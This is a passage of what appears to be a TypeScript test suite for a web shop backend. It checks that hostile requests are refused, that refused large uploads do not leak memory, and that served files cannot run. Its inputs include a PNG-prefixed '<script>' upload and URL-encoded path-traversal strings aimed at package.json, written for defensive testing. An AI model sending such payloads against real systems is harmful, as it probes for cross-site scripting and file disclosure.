  expect(reply).toEqual({ isSuccess: true, resultMsg: '操作成功', data: [{ city: '杭州' }] })
}

describe('hostile requests', () => {
  it.each(cases)('%s', async (_name, send, status, reply) => {
    await post('/__test/reset')
    const response = await send()
    expect(response.status).toBe(status)
    expect(response.headers.get('content-type')).toMatch(/^application\/json/)
    expect(await response.json()).toMatchObject({ data: null, ...reply })
    await serving(stand)
    await serving(bare)
  }, 30_000)

  // the money handlers check and write in one synchronous turn: rows above send their requests at once
  it.each(moneyCases)('%s', async (_name, send, status, reply) => {
    await post('/__test/reset')
    const response = await send()
    expect(response.status).toBe(status)
    expect(await response.json()).toMatchObject({ data: null, ...reply })
    await serving(stand)
  }, 30_000)

  it('keeps nothing of refused uploads: memory stays near where it was', async () => {
    const status = `/proc/${stand.child.pid}/status`
    if (!existsSync(status)) return
    const rss = () => Number(readFileSync(status, 'utf8').match(/VmRSS:\s+(\d+)/)![1]) / 1024
    const cookie = await signedIn('owner')
    const big = multipart([['img', 'a.png', 'image/png', Buffer.concat([PNG, BIG])]])
    // one round first, so the server's buffers and caches have their working size
    await post('/app-user/fileMng/uploadImg', big.body, asUser(cookie, { 'Content-Type': big.type }))
    const before = rss()
    for (let i = 0; i < 5; i++) {
      await post('/app-user/fileMng/uploadImg', big.body, asUser(cookie, { 'Content-Type': big.type }))
      await post('/app-user/fileMng/uploadImg', big.body, { 'Content-Type': big.type })
    }
    // ten refused 21 MB uploads held in memory would be over 200 MB
    expect(rss() - before).toBeLessThan(100)
    await serving(stand)
  }, 90_000)
})

describe('the file store', () => {
  it('serves an accepted picture by its own kind, and nothing it serves can run', async () => {
    await post('/__test/reset')
    // a PNG head with a page behind it: a picture by its bytes, never a page
    const reply = await (await upload([['img', 'a.html', 'text/html', Buffer.concat([PNG, Buffer.from('<script>alert(1)</script>')])]], await signedIn('owner'))).json()
    expect(reply).toMatchObject({ isSuccess: true, data: [expect.stringMatching(/\.png$/)] })
    for (const path of [reply.data[0], 'profiles/shop-logo.svg']) {
      const file = await fetch(`${stand.base}/resource/oss/${path}`)
      expect(file.status).toBe(200)
      expect(file.headers.get('x-content-type-options')).toBe('nosniff')
      expect(file.headers.get('content-security-policy')).toMatch(/default-src 'none'.*sandbox/)
    }
    expect((await fetch(`${stand.base}/resource/oss/${reply.data[0]}`)).headers.get('content-type')).toBe('image/png')
  })

  it('answers a name it does not hold, or one outside its folder, with 404', async () => {
    for (const path of ['nope.png', '..%2F..%2Fpackage.json', '%E0%A4%A', '..%2Fcore.ts']) {
      expect((await fetch(`${stand.base}/resource/oss/${path}`)).status).toBe(404)
    }
  })
})
